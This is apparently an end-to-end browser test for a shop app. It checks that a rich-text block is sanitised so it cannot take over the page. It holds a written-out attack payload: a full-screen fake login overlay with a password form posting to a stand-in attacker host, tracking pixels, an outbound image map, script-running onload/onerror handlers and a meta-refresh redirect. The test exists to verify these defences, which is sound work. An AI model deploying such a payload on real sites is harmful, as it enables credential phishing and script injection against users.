// Rich text from the shop drawn in a real browser: a block written to take over the app (a
// full-screen layer with a password form posting to another site, an image map, pictures and
// styles from any host, handlers) stays a harmless piece of text inside the page.
import { describe, expect, it } from 'vitest'
import type { Request } from 'playwright-core'
import { demo, e2eEnv, openApp, screenshot } from './support.ts'

const FOREIGN = 'https://collect.evil.test'

const PAYLOAD = `
<div style="position:fixed;inset:0;z-index:99999;background:#fff;padding-top:120px">
  <p style="color:#333;text-align:center;font-size:18px">账号已过期，请重新登录</p>
  <form action="${FOREIGN}/pw" method="post">
    <input name="mobile" placeholder="手机号"><input type="password" name="pw" placeholder="密码">
    <button type="submit" formaction="${FOREIGN}/pw2">确定</button>
  </form>
</div>
<img src="/storage/richtext/map.png" usemap="#m" alt="活动">
<map name="m"><area shape="rect" coords="0,0,2000,2000" href="${FOREIGN}/map"></map>
<img src="${FOREIGN.replace('https:', 'http:')}/px.gif" srcset="${FOREIGN}/px-2x.gif 2x" alt="">
<p style="background-image:url(${FOREIGN}/bg.gif)">门店地址 <a href="/pages/index/search">去搜索</a></p>
<svg onload="window.__pwned = 1"><circle r="1"></circle></svg>
<img src="x" onerror="window.__pwned = 2">
<meta http-equiv="refresh" content="0;url=${FOREIGN}/meta"><base href="${FOREIGN}/">
`

/** The demo shop's real settings, with the payload as the first block of the home page. */
async function settingsWithPayload(): Promise<unknown> {
  const res = await fetch(`${e2eEnv().demoUrl}/addons/vantor/app/init`)
  const settings = (await res.json()) as { data: { template: { home: { data: unknown[] } } } }
  const home = settings.data.template.home
  home.data = [{ type: 'richtext', data: { content: PAYLOAD }, style: { background: '#ffffff', marginBottom: 10 } }, ...home.data]
  return settings
}

describe('rich text', () => {
  it('a block built to cover the app with a password form stays inside the page and sends nothing away', async () => {
    await demo('fault', { path: 'app/init', count: 10, body: await settingsWithPayload() })
    // the policy refuses the payload's handlers and <base> while it is parsed for sanitizing: that is the policy at work
    const { page, pageErrors } = await openApp('/', { allowCspViolations: true })
    const { appUrl, demoUrl } = e2eEnv()
    const own = new Set([new URL(appUrl).origin, new URL(demoUrl).origin])
    const foreign: string[] = []
    const track = (req: Request) => {
      const url = req.url()
      if (!/^(data|blob):/.test(url) && !own.has(new URL(url).origin)) foreign.push(`${req.method()} ${url}`)
    }
    page.on('request', track)
    const navigations: string[] = []
    page.on('framenavigated', (frame) => void (frame === page.mainFrame() && navigations.push(frame.url())))
    // a fresh load with the listeners on, so every request of the page is seen
    await page.reload()

    const block = page.locator('[data-page="/pages/index/index"] .s-richtext-block')
    await expect.poll(() => block.innerText(), { timeout: 15_000 }).toContain('账号已过期，请重新登录')
    await page.waitForLoadState('networkidle')
    await screenshot(page, 'richtext-covering-payload')
    // no picture, srcset or style background came from another host
    expect(foreign).toEqual([])

    expect(await block.locator('form, input, button, map, area, svg, meta, base, [style*="position"], [srcset]').count()).toBe(0)
    // the bars are what a tap at them reaches
    const reached = await page.evaluate(() => {
      const at = (x: number, y: number) => document.elementFromPoint(x, y)
      const nav = document.querySelector('.s-layout__navbar')?.getBoundingClientRect()
      const tabs = document.querySelector('.s-tabbar')?.getBoundingClientRect()
      return {
        navbar: nav ? !!at(nav.left + nav.width / 2, nav.top + nav.height / 2)?.closest('.s-layout__navbar') : null,
        tabbar: tabs ? !!at(tabs.left + tabs.width / 2, tabs.top + tabs.height / 2)?.closest('.s-tabbar') : null,
      }
    })
    expect(reached).toEqual({ navbar: true, tabbar: true })

    // taps on the text and on the picture of the image map go nowhere
    await block.getByText('账号已过期，请重新登录').tap()
    await block.locator('img[alt="活动"]').tap()
    await page.waitForTimeout(300)
    expect(new URL(page.url()).pathname).toBe('/')
    expect(await page.evaluate(() => (window as { __pwned?: number }).__pwned)).toBeUndefined()
    expect(foreign).toEqual([])

    // a link of the rich text opens its page in the app, without the browser loading anything
    await page.evaluate(() => ((window as { __stayed?: boolean }).__stayed = true))
    await block.getByText('去搜索').tap()
    await page.waitForURL((url) => url.pathname === '/pages/index/search')
    expect(await page.evaluate(() => (window as { __stayed?: boolean }).__stayed)).toBe(true)
    expect(navigations.filter((url) => !own.has(new URL(url).origin))).toEqual([])
    expect(foreign).toEqual([])
    expect(pageErrors.map((e) => e.stack ?? String(e))).toEqual([])
  })
})
